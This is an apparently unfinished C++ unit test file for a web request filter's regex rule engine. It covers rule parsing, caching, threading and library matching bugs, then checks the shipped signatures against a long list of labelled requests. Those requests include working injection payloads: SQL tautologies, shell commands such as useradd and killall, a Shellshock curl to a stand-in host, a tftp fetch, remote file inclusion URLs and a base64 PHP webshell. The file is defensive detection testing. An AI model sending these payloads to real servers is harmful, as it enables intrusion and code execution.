#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <thread>

#include "engine/ExpressionRules.h"
#include "engine/RequestNormaliser.h"
#include "engine/RuleAlphabet.h"
#include "support/TempDir.h"

namespace tervane {
namespace {

std::string ErrorOf(const std::function<void()>& f) {
  try {
    f();
  } catch (const Error& e) {
    return e.what();
  }
  return "";
}

TEST(ExpressionRules, ParsesDescriptionAfterTheLastSpace) {
  auto rules = ParseExpressionRules(LineList(
      {"# comment", "", "\\bor\\s+(\\d+)\\s*=\\s*\\1 SQL_Tautology", "a b  c Spaced\r", "x{2,} Two"}));
  ASSERT_EQ(rules.size(), 3u);
  EXPECT_EQ(rules[0].expression, "\\bor\\s+(\\d+)\\s*=\\s*\\1");
  EXPECT_EQ(rules[0].description, "SQL_Tautology");
  EXPECT_EQ(rules[0].lineNumber, 3u);
  EXPECT_EQ(rules[1].expression, "a b  c");
  EXPECT_EQ(rules[1].description, "Spaced");

  EXPECT_EQ(ErrorOf([] {
              ParseExpressionRules(LineList({"ok Fine", "nodescription"}));
            }),
            "Expression rule line 2 has no description (the last word of the line)");
  EXPECT_EQ(ErrorOf([] { ParseExpressionRules(LineList({"trailing "})); }),
            "Expression rule line 1 has no description (the last word of the line)");
  EXPECT_EQ(ErrorOf([] { ParseExpressionRules(LineList({"  Desc"})); }),
            "Expression rule line 1 has no expression");
}

TEST(ExpressionRules, CompileErrorsNameTheLine) {
  auto bad = ParseExpressionRules(LineList({"fine A", "# c", "(unclosed B"}));
  std::string error = ErrorOf([&] { ExpressionRules rules(bad); });
  EXPECT_EQ(error.rfind("Expression rule line 3: ", 0), 0u) << error;
  // A rule that matches the empty text would fire on every request.
  error = ErrorOf([] { ExpressionRules rules(ParseExpressionRules(LineList({"a* Empty"}))); });
  EXPECT_EQ(error.rfind("Expression rule line 1: ", 0), 0u) << error;
}

TEST(ExpressionRules, FirstRuleInListOrderWins) {
  ExpressionRules rules(ParseExpressionRules(LineList({
      "sleep\\(\\d+\\) Time_Based",
      "union\\s+select Union",
      "select Select",
      "\\x00 Nul",
  })));
  struct Case {
    std::string text;
    uint32_t rule;
  } cases[] = {
      {"/a?id=1 union select sleep(5)", 0},  // rule 0 matches later in the text but comes first in the list
      {"/a?id=1 UNION  SELECT 2", 1},        // letter case does not count
      {"/a?q=select", 2},
      {std::string("/a\0b", 4), 3},
      {"/plain", ExpressionRules::kNone},
      {"", ExpressionRules::kNone},
  };
  for (const Case& c : cases) EXPECT_EQ(rules.Match(c.text), c.rule) << c.text;
  EXPECT_EQ(ExpressionRules().Match("anything"), ExpressionRules::kNone);
}

// A text gets the same answer wherever it lies in memory. The rule sets
// below once found their match only at a few addresses of the text (the
// library's handling of a match in the last, partial vector of a text).
TEST(ExpressionRules, AnswersDoNotDependOnWhereTheTextLies) {
  struct Case {
    std::vector<std::string> rules;
    std::string text;
    uint32_t rule;
  } cases[] = {
      {{"=\\s*[\\x80-\\xff]?[\\\\/'\"`();#-]*['\"`][\\\\/'\"`();#-]*\\s*(&|$)|"
        "=\\s*-?\\d+['\"`]+\\s*\\)*\\s*(--|#|;)?\\s*(&|$) Unclosed"},
       "/item.php?search=() { :;}; /bin/bash -c \"curl http:/192.0.2.7/.testing/shellshock.txt?vuln=5\"",
       0},
      {{"=\\s*-?\\d+\\s*\\)*\\s*(--+|#|;) Comment", "=\\s*[*()|&!@/]*[()|!][*()|&!@/]*\\s*(&|$) Ldap"},
       " and  1=utl_inaddr.get_host_addressselect  banner  from  vversion  where  rownum=1#",
       0},
  };
  for (const Case& c : cases) {
    const ExpressionRules rules(ParseExpressionRules(LineList(c.rules)));
    std::vector<char> memory(c.text.size() + 128);
    for (size_t offset = 0; offset < 64; ++offset) {
      std::copy(c.text.begin(), c.text.end(), memory.begin() + static_cast<std::ptrdiff_t>(offset));
      const std::string_view text(memory.data() + offset, c.text.size());
      ASSERT_EQ(rules.Match(text), c.rule) << c.text << " at offset " << offset;
      ASSERT_EQ(rules.MatchEveryRule(text), c.rule) << c.text << " at offset " << offset;
    }
  }
}

// A match is found whatever the length of the text and wherever in it the
// match lies. Debian 12's Vectorscan 5.4.9 fails this on processors with
// AVX-512: it misses "<x oncut=" when the "<" is the 65th byte of a text,
// and "%n" or "xa" at the end of most texts longer than 17 bytes.
TEST(ExpressionRules, FindsAMatchWhateverTheTextsLength) {
  const ExpressionRules rules(
      ParseExpressionRules(LineList({"<[a-z][^>]*\\son\\w+= Tag", "%h{0,2}n\\b Format", "x(a|b) Pair"})));
  const std::pair<std::string, uint32_t> needles[] = {{"<x oncut=alert(1)>cut", 0}, {"%n", 1}, {"xa", 2}};
  ExpressionBatch batch;
  std::vector<std::pair<ExpressionBatch::Ticket, std::string>> asked;
  for (const auto& [needle, rule] : needles)
    for (size_t before = 0; before < 140; ++before) {
      const std::string text = "/p?q=" + std::string(before, 'z') + needle;
      ASSERT_EQ(rules.Match(text), rule) << text.size() << " bytes: " << text;
      const TextAlphabet alphabet = AlphabetOf(text);
      if (alphabet == TextAlphabet::kAny) {
        ASSERT_EQ(rules.MatchEveryRule(text), rule) << text.size() << " bytes: " << text;
        continue;
      }
      asked.emplace_back(batch.Add(alphabet, text), text);
      if (asked.size() % 7 == 0) {
        rules.MatchBatch(batch);
        for (const auto& [ticket, asked_text] : asked)
          ASSERT_NE(batch.Found(ticket), ExpressionRules::kNone) << asked_text;
        batch.Clear();
        asked.clear();
      }
    }
}

// Rules that hold at the very end of a text ("\\z"), that the rewriter for
// an alphabet cannot read (a flag group, a named class) or that it reads
// into anchors answer a narrow text alone and within a batch as they answer
// it with every rule.
TEST(ExpressionRules, NarrowTextsGetEveryRulesAnswer) {
  const ExpressionRules rules(ParseExpressionRules(
      LineList({"a\\z EndOnly", "(?i)q=b Flagged", "[[:digit:]]x Named", "\\Ac\\Z Whole", "zz Plain"})));
  const std::pair<std::string, uint32_t> cases[] = {
      {"aza", 0}, {"az", ExpressionRules::kNone}, {"q=b", 1},  {"9x", 2}, {"ax", ExpressionRules::kNone},
      {"c", 3},   {"cc", ExpressionRules::kNone}, {"zz a", 0}, {"zz", 4},
  };
  ExpressionBatch batch;
  std::vector<ExpressionBatch::Ticket> tickets;
  for (const auto& [text, rule] : cases) {
    EXPECT_EQ(rules.MatchEveryRule(text), rule) << text;
    EXPECT_EQ(rules.Match(text), rule) << text;
    tickets.push_back(batch.Add(AlphabetOf(text), text));
  }
  rules.MatchBatch(batch);
  for (size_t i = 0; i < tickets.size(); ++i)
    EXPECT_EQ(batch.Found(tickets[i]), cases[i].second) << cases[i].first;
}

TEST(ExpressionRules, SeveralThreadsAndDatabasesAtOnce) {
  ExpressionRules a(ParseExpressionRules(LineList({"aa+ A"}))),
      b(ParseExpressionRules(LineList({"b{3} B", "c C"})));
  std::vector<std::thread> threads;
  std::atomic<int> wrong{0};
  for (int t = 0; t < 4; ++t)
    threads.emplace_back([&] {
      for (int i = 0; i < 2000; ++i) {
        if (a.Match("xaay") != 0 || a.Match("xay") != ExpressionRules::kNone) ++wrong;
        if (b.Match("cbbb") != 0 || b.Match("c") != 1) ++wrong;
      }
    });
  for (auto& t : threads) t.join();
  EXPECT_EQ(wrong.load(), 0);

  // The database of every rule, read from the cache when a text first
  // needs it ("(" is in no narrow alphabet), by whichever threads ask first.
  test::TempDir dir;
  const auto rules = ParseExpressionRules(LineList({"sleep\\(\\d+\\) Time_Based", "union\\s+select Union"}));
  ExpressionRules(rules, dir.File("cache"));  // writes the cache
  const ExpressionRules cached(rules, dir.File("cache"));
  threads.clear();
  for (int t = 0; t < 4; ++t)
    threads.emplace_back([&] {
      if (cached.Match("/?q=union select sleep(3)") != 0 ||
          cached.Match("/?q=sleep(x)") != ExpressionRules::kNone)
        ++wrong;
    });
  for (auto& t : threads) t.join();
  EXPECT_EQ(wrong.load(), 0);
}

TEST(ExpressionRules, CompiledRulesAreCachedAndABadCacheIsIgnored) {
  test::TempDir dir;
  const std::string cache = dir.File("cache");
  const auto rules = ParseExpressionRules(LineList({"sleep\\(\\d+\\) Time_Based", "union\\s+select Union"}));
  auto cacheFiles = [&] {
    std::vector<std::string> files;
    for (const auto& entry : std::filesystem::directory_iterator(cache))
      files.push_back(entry.path().string());
    return files;
  };
  auto works = [](const ExpressionRules& r) { return r.Match("/?q=1 union select sleep(3)") == 0; };

  EXPECT_TRUE(works(ExpressionRules(rules, cache)));   // compiles and writes the cache
  const std::vector<std::string> mine = cacheFiles();  // the whole set's and the narrow sets'
  const size_t written = mine.size();
  ASSERT_GE(written, 1u);
  const std::string file = mine[0];
  EXPECT_TRUE(works(ExpressionRules(rules, cache)));  // reads them back
  EXPECT_EQ(cacheFiles().size(), written);

  // Other rules get a file of their own.
  EXPECT_EQ(ExpressionRules(ParseExpressionRules(LineList({"x+y X"})), cache).Match("axxy"), 0u);
  EXPECT_GT(cacheFiles().size(), written);

  // A damaged or cut file is refused and written anew, whichever set's it
  // is: the whole set's is read when a text first needs it ("(" is in none
  // of the narrow alphabets), and compiled then if it cannot be read.
  auto worksOnBoth = [](const ExpressionRules& r) {
    return r.Match("/?q=1 union select sleep(3)") == 0 && r.Match("/?q=1 union select x") == 1;
  };
  for (const std::string& each : mine) {
    const std::string good = test::ReadFile(each);
    std::string damaged = good;
    damaged[damaged.size() / 2] ^= 0x5A;
    for (const std::string& bad : {damaged, good.substr(0, good.size() / 3), std::string()}) {
      std::ofstream(each, std::ios::binary | std::ios::trunc) << bad;
      EXPECT_TRUE(worksOnBoth(ExpressionRules(rules, cache))) << each;
      EXPECT_EQ(test::ReadFile(each), good) << each;
    }
    // Gone between the start and the first text that needs it.
    ExpressionRules started(rules, cache);
    std::filesystem::remove(each);
    EXPECT_TRUE(worksOnBoth(started)) << each;
    EXPECT_TRUE(worksOnBoth(ExpressionRules(rules, cache)));
    EXPECT_EQ(test::ReadFile(each), good) << each;
  }
  // Writing a new file removes those no scan has read for two months; a
  // file read back stays.
  const std::string stale = cache + "/expressions-0123456789abcdef.hsdb";
  const std::string other = cache + "/notes.txt";
  std::ofstream(stale) << "old";
  std::ofstream(other) << "kept";
  const auto longAgo = std::filesystem::file_time_type::clock::now() - std::chrono::hours(24 * 90);
  std::filesystem::last_write_time(stale, longAgo);
  std::filesystem::last_write_time(other, longAgo);
  std::filesystem::last_write_time(file, longAgo);
  EXPECT_TRUE(works(ExpressionRules(rules, cache)));  // reads its files back: they are young again
  EXPECT_EQ(ExpressionRules(ParseExpressionRules(LineList({"y+z Y"})), cache).Match("ayyz"), 0u);
  EXPECT_FALSE(std::filesystem::exists(stale));
  EXPECT_TRUE(std::filesystem::exists(other));
  EXPECT_TRUE(std::filesystem::exists(file));

  // A cache that cannot be written costs only the compile.
  EXPECT_TRUE(works(ExpressionRules(rules, dir.Write("plain-file", "x") + "/sub")));
}

// The shipped rules on decoded requests: each injection class by the grammar
// of the attack, in its usual encodings, and look-alikes of ordinary traffic
// that must stay clean.
TEST(ExpressionRules, ShippedRulesNameTheInjectionClasses) {
  LineList lines;
  lines.LoadFromFile(std::string(TERVANE_SOURCE_DIR) + "/data/signatures/patterns/expressions.txt");
  const ExpressionRules rules(ParseExpressionRules(lines));
  struct Case {
    const char* request;
    const char* description;
  } cases[] = {
      // SQL: operators and comparisons of any numbers, unions, stacked and time-based queries.
      {"/p?id=1%09||%0942=42", "SQL_Injection_Attempt"},
      {"/p?id=1%0cor%0cnot%0c9<>9%0c;--", "SQL_Injection_Attempt"},
      {"/p?id=1.5+or+9+rlike+9+--+", "SQL_Injection_Attempt"},
      {"/p?id=0+and+100+--+-", "SQL_Injection_Attempt"},
      {"/p?id=1+XOR+1", "SQL_Injection_Attempt"},
      {"/p?id=1+and+6543=DBMS_PIPE.RECEIVE_MESSAGE(CHR(65),5)", "SQL_Injection_Attempt"},
      {"/p?id=1+union+all+values(1,2)", "SQL_Injection_Attempt"},
      {"/search?q=toy+story+1+and+2", "-"},
      {"/search?q=rock+and+roll+xor+gate", "-"},
      // SQL: a call compared with a call or a number, casts, qualified or terminated queries, DDL.
      {"/p?id=octet_length('q')=octet_length('q')", "SQL_Injection_Attempt"},
      {"/p?id=len(cstr(7))=1", "SQL_Injection_Attempt"},
      {"/p?id=9::bigint=9", "SQL_Injection_Attempt"},
      {"/p?q=SELECT%20banner%20FROM%20v$version", "SQL_Injection_Attempt"},
      {"/p?q=select+grantee+from+dba_role_privs", "SQL_Injection_Attempt"},
      {"/p?q=SELECT%20current_user;", "SQL_Injection_Attempt"},
      {"/p?q=CREATE+TABLE+x1+(c+text)", "SQL_Injection_Attempt"},
      {"/p?q=DECLARE+@q+nvarchar(99)", "SQL_Injection_Attempt"},
      {"/p?id=1'||utl_inaddr.get_host_name('x')||'", "SQL_Injection_Attempt"},
      {"/p?id=x'+%2b+fn_varbintohexstr(0x41)+%2b+'", "SQL_Injection_Attempt"},
      {"/p?id=substring('abc',2,1)", "SQL_Injection_Attempt"},
      {"/search?q=select+*+from+users", "-"},
      {"/search?q=f(x)+%3D+2*x", "-"},
      {"/search?q=cast+iron+pan+c%2B%2B::vector", "-"},
      {"/docs?page=how+to+select+a+table+from+ikea", "-"},
      // SQL: sums and bit tests as operands, values that are only a comment or end one, stored
      // procedures only with an argument.
      {"/p?id=1+and+3*2=6", "SQL_Injection_Attempt"},
      {"/p?id=1+and+1e0=1e0", "SQL_Injection_Attempt"},
      {"/p?id=1)%23", "SQL_Injection_Attempt"},
      {"/p?id=--%3B", "SQL_Injection_Attempt"},
      {"/p?id=%25bf%2527", "SQL_Injection_Attempt"},
      {"/p?q=exec+sp_addsrvrolemember+'x',+'sysadmin'", "SQL_Injection_Attempt"},
      {"/search?q=exec+sp_who+max", "-"},
      {"/search?q=%23", "-"},
      // Commands: any separator, then a command word, a brace list or a program path.
      {"/ping?host=127.0.0.1%0apwd", "Command_Injection_Attempt"},
      {"/ping?host=x);w%23", "Command_Injection_Attempt"},
      {"/ping?host=a%26ps%20aux", "Command_Injection_Attempt"},
      {"/ping?host=a.png%7cip%20a", "Command_Injection_Attempt"},
      {"/ping?host=x+|+telnet+10.0.0.1+23", "Command_Injection_Attempt"},
      {"/ping?host=x%0a$u%20id", "Command_Injection_Attempt"},
      {"/scripts/x.bat|dir", "Command_Injection_Attempt"},
      {"/export.php?action=id;&filename", "Command_Injection_Attempt"},
      {"/hw3.php?daysonly=0).system(id).(", "Remote_Code_Execution_Attempt"},
      {"/nav.html?%2527=1&period=current", "SQL_Injection_Attempt"},
      {"/api/getList?field=id,md5(999999999)&size=1", "SQL_Injection_Attempt"},
      {"/vorders.php?orderid=%271661139816", "-"},
      {"/getdata.jsp?sql=select+547653*865674+as+id", "SQL_Injection_Attempt"},
      {"/wp-admin/admin-post.php?vrc_cmd=phpinfo", "Command_Injection_Attempt"},
      {"/bin/view/%7b%7bgroovy%7d%7dprintln(1)%7b%7b/groovy%7d%7d", "Template_Injection_Attempt"},
      // Path parameters that a proxy and the application read apart.
      {"/actuator;/env", "Path_Evasion_Attempt"},
      {"/server-admin/memory_info.jsp;.jar", "Path_Evasion_Attempt"},
      {"/gql.json;%0aa.css?query=type:base", "Path_Evasion_Attempt"},
      {"/querybuilder.json;x='x/y'?path=/home", "Path_Evasion_Attempt"},
      {"/shop/cart;jsessionid=A1B2C3?item=4", "-"},
      {"/nav.html?bad_bad_value'=1&period=current", "SQL_Injection_Attempt"},
      {"/hyst/visual/main.js?0.7%22", "-"},
      // Scripts where a site keeps none: dropped webshells.
      {"/.well-known/acme-challenge/doc.php", "Webshell_Access"},
      {"/.well-known/security.txt", "-"},
      {"/wp-includes/js/tinymce/plugins/charmap/api.php", "Webshell_Access"},
      {"/wp-includes/js/tinymce/wp-tinymce.php?ver=4", "-"},
      {"/wp-includes/js/sell.php7", "Webshell_Access"},
      {"/1337.php", "Webshell_Access"},
      {"/pub/errors/503.php", "-"},
      // Backup copies: at the end of the path, or named to a download script.
      {"/a/b_old.php?id=1", "Backup_File_Access"},
      {"/dl?file=report.old", "Backup_File_Access"},
      {"/news/?view=ufabet.inc", "-"},
      // Quoted pairs compared: SQL, unless they are a query language's filters.
      {"/login?user=admin%27=%27admin", "SQL_Injection_Attempt"},
      {"/login?user=x%27%20or%20%27a%27=%27a", "SQL_Injection_Attempt"},
      {"/login?pass=%27=%27", "SQL_Injection_Attempt"},
      {"/p?q=%22%20AND%20%221", "SQL_Injection_Attempt"},
      {"/p?q=%27)or(%27a", "SQL_Injection_Attempt"},
      {"/p?id=1))%22", "SQL_Injection_Attempt"},
      {"/p?id=(||6)&x=1", "SQL_Injection_Attempt"},
      {"/p?q=OR+x%3Dx", "SQL_Injection_Attempt"},
      {"/p?q=%22or%221", "SQL_Injection_Attempt"},
      {"/p?id=1%3C%3E1", "SQL_Injection_Attempt"},
      {"/p?q=exec%20sp_", "SQL_Injection_Attempt"},
      {"/p?q=system_user%28%29", "SQL_Injection_Attempt"},
      {"/p?q=concat('a','b')", "SQL_Injection_Attempt"},
      {"/index.php?categoria=0&orden=RAND()&pag=1", "-"},
      {"/search?q=exec+sp_who", "-"},
      {"/p?id=0x27", "SQL_Injection_Attempt"},
      {"/p?q=%272d2d&x=1", "-"},
      {"/p?color=0xff0000", "-"},
      {"/p?q=%27x1", "SQL_Injection_Attempt"},
      {"/p?q=rock+%27n%27+roll", "-"},
      {"/p?id=1+between+1+and+2", "SQL_Injection_Attempt"},
      {"/p?id=4+div+2", "SQL_Injection_Attempt"},
      {"/p?cmd=id%7C", "Command_Injection_Attempt"},
      {"/p?sort=id%7Cdesc", "-"},
      {"/p?q=shoes%27(", "SQL_Injection_Attempt"},
      {"/p?id=5(", "SQL_Injection_Attempt"},
      {"/p?file=image%26sleep$u%205%26", "Command_Injection_Attempt"},
      {"/p?file=x%7Ctimeout%20/T%205", "Command_Injection_Attempt"},
      {"/p?q=%3Bstart-sleep%20-s%205", "Command_Injection_Attempt"},
      {"/p?q=x&get-help=1", "-"},
      {"/p?price=$5&tax=$1", "-"},
      {"/p?q=system-property(%27xsl:vendor%27)/%3E", "XSLT_Injection_Attempt"},
      {"/p?q=zj{@math%20key=%222614%22%20method=%22multiply%22%20operand=%221450%22/}zj",
       "Template_Injection_Attempt"},
      {"/%7B@brizy_SITE_URL_PLACEHOLDER@%7D/?brizy_media=a.jpg", "-"},
      {"/p?q=;print(chr(122).chr(97));", "Remote_Code_Execution_Attempt"},
      {"/p?next=5;URL=%27https://x.example%27", "Open_Redirect_Attempt"},
      {"/p?path=d:%5C", "Local_File_Inclusion_Attempt"},
      {"/p?path=d:/docs/a.txt", "-"},
      {"/p?q=%7B%22q%22:%7B%22$ZAP%22:%220%22%7D%7D", "NoSQL_Injection_Attempt"},
      {"/p?id=1%23x%0aAND%23x%0a1=1", "SQL_Injection_Attempt"},
      {"/p?id=1--%0aunion--%0aselect", "SQL_Injection_Attempt"},
      {"/p?msg=Issue%20%2312%0aand%20then%20more", "-"},
      {"/p?host=x%26w^h^o^a^m^i", "Command_Injection_Attempt"},
      {"/leela0214?ref_src=twsrc%5Egoogle%7Ctwcamp%5Eserp%7Ctwgr%5Eauthor", "-"},
      {"/p?host=x;/b??/i?", "Command_Injection_Attempt"},
      {"/p?host=x;nice%20id", "Command_Injection_Attempt"},
      {"/p?host=x;%7Bid%7D", "Command_Injection_Attempt"},
      {"/p?q=5[[7331*4217]]", "Template_Injection_Attempt"},
      {"/p?q={%%20assign%20x%20=%207%20%}{{%20x%20|%20times:%207%20}}", "Template_Injection_Attempt"},
      {"/p?q={math%20equation=%227*7%22}", "Template_Injection_Attempt"},
      {"/p?q=57331{var%20$X=%224217%22}{$X}8642", "Template_Injection_Attempt"},
      {"/p?tags=[[a],[b]]", "-"},
      {"/p?q=5%3fSet-Cookie:crlfinjection=crlfinjection", "CRLF_Injection_Attempt"},
      {"/p?q=how+to+read+set-cookie+headers", "-"},
      {"/ows?service=WFS&CQL_FILTER=strStartsWith(STATE_NAME,%27%27%27%27)=true", "SQL_Injection_Attempt"},
      {"/terraform%E3%80%82tfstate", "Path_Evasion_Attempt"},
      {"/search?q=%E6%97%A5%E6%9C%AC%E3%80%82", "-"},
      {"/go?next=https://shop.example.com@evil.example/", "Open_Redirect_Attempt"},
      {"/export?name==IMAGE(%22https://x.example/a.png%22)", "Formula_Injection_Attempt"},
      {"/p?q=require_once(%27http://x.example/s.txt%27)", "Remote_File_Inclusion_Attempt"},
      {"/p?q=new%20Function(%27return%20this%27)()", "Remote_Code_Execution_Attempt"},
      {"/search?q=new+function+of+the+app", "-"},
      {"/?token===&x=1", "-"},
      {"/search?q=%22rock%22+and+roll", "-"},
      {"/search?q=%22cats%22+or+%22dogs%22", "-"},
      {"/overpass?data=node(1,2,3,4)[%22place%22=%22city%22][%22admin_level%22=%224%22];out;", "-"},
      {"/user?name=x%27][contains(name,%27a%27)]", "XPath_Injection_Attempt"},
      {"/contact/response.write(9454540*9852045)/personal", "Remote_Code_Execution_Attempt"},
      {"/news/show?require(%27dns%27).lookup(%27x%27)", "Remote_Code_Execution_Attempt"},
      {"/.svn::$INDEX_ALLOCATION/entries", "Path_Evasion_Attempt"},
      {"/search?q=print(int)0xFFF9999-72960", "Remote_Code_Execution_Attempt"},
      {"/search?sort=(268409241-10491)", "Remote_Code_Execution_Attempt"},
      {"/list?range=(100-200)", "-"},
      {"/search?q=expr%20268409241%20-%201442%3b", "Command_Injection_Attempt"},
      {"/search?q=dfb{%2398991*97996}xca", "Template_Injection_Attempt"},
      {"/upload/x.php?php=http://x.example/v4/v4.txt", "Remote_File_Inclusion_Attempt"},
      {"/xmlrp.php?url=https://textbin.net/raw/feemcpvmob", "Remote_File_Inclusion_Attempt"},
      {"/go?url=https://textbin.net/about", "-"},
      {"/search.php?order=date&sort=DESC%27", "SQL_Injection_Attempt"},
      {"/search?q=||&page=2", "SQL_Injection_Attempt"},
      {"/news/search?q='%22/$[].%3E", "SQL_Injection_Attempt"},
      {"/articulo/index?categoria=3%22'!", "SQL_Injection_Attempt"},
      {"/producto/find?id=59'[0]&page=1", "SQL_Injection_Attempt"},
      {"/about.php?id=1'A=0", "SQL_Injection_Attempt"},
      {"/index.php?page=item'A=0&id=104", "SQL_Injection_Attempt"},
      {"/en/Ongoing-Projects'A=0", "SQL_Injection_Attempt"},
      {"/index.php?title=Main_Page'[0]", "SQL_Injection_Attempt"},
      {"/iweb/index.php?Gender=men%27&Category=shorts", "SQL_Injection_Attempt"},
      {"/index.php?id_category=117&controller=category%27", "SQL_Injection_Attempt"},
      {"/search?q=macy'", "-"},  // a suggestion box on the way to "macy's"
      {"/wiki/index.php?title=Rock'n'roll&action=edit", "-"},
      {"/producto/view?idarticulo=04410%27,))", "SQL_Injection_Attempt"},
      {"/special.php?sub=22,28,29%27&order=ml_man", "SQL_Injection_Attempt"},
      {"/searchcase.php?text_case_s=%E4%BF%9D%E5%A7%86%27", "SQL_Injection_Attempt"},
      {"/search?q=%D1%81%D1%96%D0%BC'", "-"},  // a Ukrainian word typed up to its apostrophe
      {"/search?q=PIEDRA+P/AFILAR+8x2x1%22", "-"},
      {"/search?q=the+band's,+the+song", "-"},
      {"/answers/search?q='%2BNSFTW%2B'", "SQL_Injection_Attempt"},
      {"/laws/'%2BNSFTW%2B'/show", "SQL_Injection_Attempt"},
      {"/news/search?page=2%20OR%20NS%3d%27ss&sort=department", "SQL_Injection_Attempt"},
      {"/news/1188%20OR%20NS%3d%27ss/show", "SQL_Injection_Attempt"},
      {"/assets/js'|||'/jquery.js", "SQL_Injection_Attempt"},
      {"/laws/'%22$[].%3E/show", "SQL_Injection_Attempt"},
      {"/%22/hyst/visual/main.js%22", "-"},
      {"/Controller?json={\\%22a%22:\\%22test\\%22}", "-"},
      {"/search?q=cats+or+dogs&lang=en", "-"},
      {"/search?q=%22'Tis+the+season%22", "-"},
      {"/p?id=;", "SQL_Injection_Attempt"},
      {"/p?id=%25&page=2", "SQL_Injection_Attempt"},
      {"/p?id=--%20or%20%23", "SQL_Injection_Attempt"},
      {"/api?fields=name;title&sep=,", "-"},
      {"/search?q=50%25+off", "-"},
      {"/contact?body=509%22%20src=%22http://x.example/exploit509.js", "Cross_Site_Scripting_Attack"},
      {"/ping?host=x%60+%26%26+{tftp,-g,-r,x,203.0.113.9}", "Command_Injection_Attempt"},
      {"/ping?host=x;/usr/local/bin/php+-v", "Command_Injection_Attempt"},
      {"/ping?host=1;ch${x}mod+x+/tmp/x", "Command_Injection_Attempt"},
      {"/ping?host=a%22%0dupti''me%22", "Command_Injection_Attempt"},
      {"/page;jsessionid=A1B2C3?sort=name;desc", "-"},
      {"/api?fields=name|date|size", "-"},
      // Commands: a command as the whole value, spelled with quotes, globs or Windows variables.
      {"/ping?host=uname+-a", "Command_Injection_Attempt"},
      {"/webappmon.exe?sel=%22255.255.255.255%20%26%20id%26%22", "Command_Injection_Attempt"},
      {"/news?sort=nslookup%20%229hmpxwxk5m-44%22%22ov0.r87.me%22", "Command_Injection_Attempt"},
      {"/c.php?cmd=which+bash", "Command_Injection_Attempt"},
      {"/ping?host=127.0.0.1&id", "Command_Injection_Attempt"},
      {"/directory?uid=admin*", "LDAP_Injection_Attempt"},
      {"/wiki/Special:Search?search=admin*", "-"},
      {"/ping?host=$()", "Command_Injection_Attempt"},
      {"/ping?host=x|useradd+hacker", "Command_Injection_Attempt"},
      {"/ping?host=x%7Ckillall%20httpd", "Command_Injection_Attempt"},
      {"/ping?host=1;init+0", "Command_Injection_Attempt"},
      {"/list?cols=name|init|last", "-"},
      {"/ping?host=1;lsblk", "Command_Injection_Attempt"},
      {"/ping?host=a|reg+query+HKLM\\Software", "Command_Injection_Attempt"},
      {"/ping?host=a%26%26start+calc", "Command_Injection_Attempt"},
      {"/api/users?fields=name|start|last|history", "-"},
      {"/ping?host=%0d%0a&x=1", "Command_Injection_Attempt"},
      {"/price?amount=$(20)&note=dinner+for+2%0Afriends", "-"},
      {"/wp-admin/upload.php?mode=list&attachment-filter&m=0&s&action=-1&paged=1&ps", "-"},
      {"/wp-admin/admin-ajax.php?type=db&findex=0&action=updraft_download_backup", "-"},
      {"/site_backup.zip", "Backup_File_Access"},
      {"/search?q=which+bash+version", "-"},
      {"/cgi-bin/cgi-bin.php?wall=c3lzdGVtKCd3Z2V0IGh0dHBzOi8v", "Remote_Code_Execution_Attempt"},
      {"/?wall=dmFyX2R1bXAoNDM2MzQ1NzU0KTs%3D", "Remote_Code_Execution_Attempt"},
      {"/index.php?img=PD9waHAKZWNobyBzeXN0ZW0oJF9HRVRbJ2NtZCddKTsKPz4=&fc=module",
       "Remote_Code_Execution_Attempt"},
      {"/?token=ZXhhbXBsZS10b2tlbi0xMjM0NTY3ODkw", "-"},
      {"/cgi-bin/moon.php", "Webshell_Access"},
      {"/alfa-rex.php7", "Webshell_Access"},
      {"/.well-knownold/shell20211028.php", "Webshell_Access"},
      {"/rootshell_v1.php", "Webshell_Access"},
      {"/include/wp-configs.php", "Webshell_Access"},
      {"/shop/seashells.html", "-"},
      {"/blog/nutshell.php", "-"},
      {"/alfanew2.php7", "Webshell_Access"},
      {"/shellv3.php", "Webshell_Access"},
      {"/wp-content/plugins/seoo/rcshell3.php", "Webshell_Access"},
      {"/cgi-bin/awstats.pl?config=www", "-"},
      {"/binance.env", "Sensitive_File_Access"},
      {"/*.env.uat", "Sensitive_File_Access"},
      {"/%e2%80%8b/.git%e2%80%8b/config", "Sensitive_File_Access"},
      {"/%c1%bc.git%c1%bcconfig", "Sensitive_File_Access"},
      {"/%0a.env", "Sensitive_File_Access"},
      {"/%e1%a0%8e/develop%e1%a0%8e/env", "Path_Evasion_Attempt"},
      {"/article/hello-world%E2%80%8B", "-"},
      {"/docs/git-config-guide", "-"},
      {"/search?q=how+to+set+.git+config+and+.env", "-"},
      {"/.gitlab-ci.yml", "Sensitive_File_Access"},
      {"/cgi-bin/192.12.149.250.tar.gz", "Backup_File_Access"},
      {"/downloads/report.final.zip", "-"},
      {"/api/shared/config/config.env.json", "Sensitive_File_Access"},
      {"/js/env.js", "-"},
      {"/dreampackers.jp.sql.7z", "Backup_File_Access"},
      {"/cgi-bin.tar.gz", "Backup_File_Access"},
      {"/etc/postgresql/14/main/pg_hba.conf", "Local_File_Inclusion_Attempt"},
      {"/etc/msmtprc", "Local_File_Inclusion_Attempt"},
      {"/etc-and-more/about.conf.html", "-"},
      {"/ping?host=df+-h", "Command_Injection_Attempt"},
      {"/ping?host=find+/+-perm+-4000", "Command_Injection_Attempt"},
      {"/?n=%0A&cmd=nslookup+x1.oast.pro&search=x", "Command_Injection_Attempt"},
      {"/ping?host=echo+$PATH", "Command_Injection_Attempt"},
      {"/search?q=echo+360+lecture", "-"},
      {"/search?q=nslookup", "-"},
      {"/ping?host=w'h'o'am'i", "Command_Injection_Attempt"},
      {"/ping?host=cat+/e%3Fc/p%3Fss%3F%3F", "Command_Injection_Attempt"},
      {"/ping?host=%25COMSPEC%25+/c+dir", "Command_Injection_Attempt"},
      {"/ping?host=export+PATH=/tmp:$PATH", "Command_Injection_Attempt"},
      {"/ping?host=/%3F%3F%3F/%3F%3Ft+/%3F%3F%3F/%3F%3Fss%3F%3F", "Command_Injection_Attempt"},
      {"/ping?host=;/%3F%3F%3F/", "Command_Injection_Attempt"},
      {"/api?fields=name|id|email", "-"},
      {"/search?q=uname", "-"},
      {"/category/%3F%3F%3F%3F/", "-"},  // a name a crawler could not encode
      // Commands without a listed word after a separator: quoting, expansions, redirections.
      {"/ping?host=Y=$'id\\x20-u'%26%26$Y", "Command_Injection_Attempt"},
      {"/ping?host={,uname,-r}", "Command_Injection_Attempt"},
      {"/ping?host=un''ame", "Command_Injection_Attempt"},
      {"/ping?host=%22un%22ame", "Command_Injection_Attempt"},
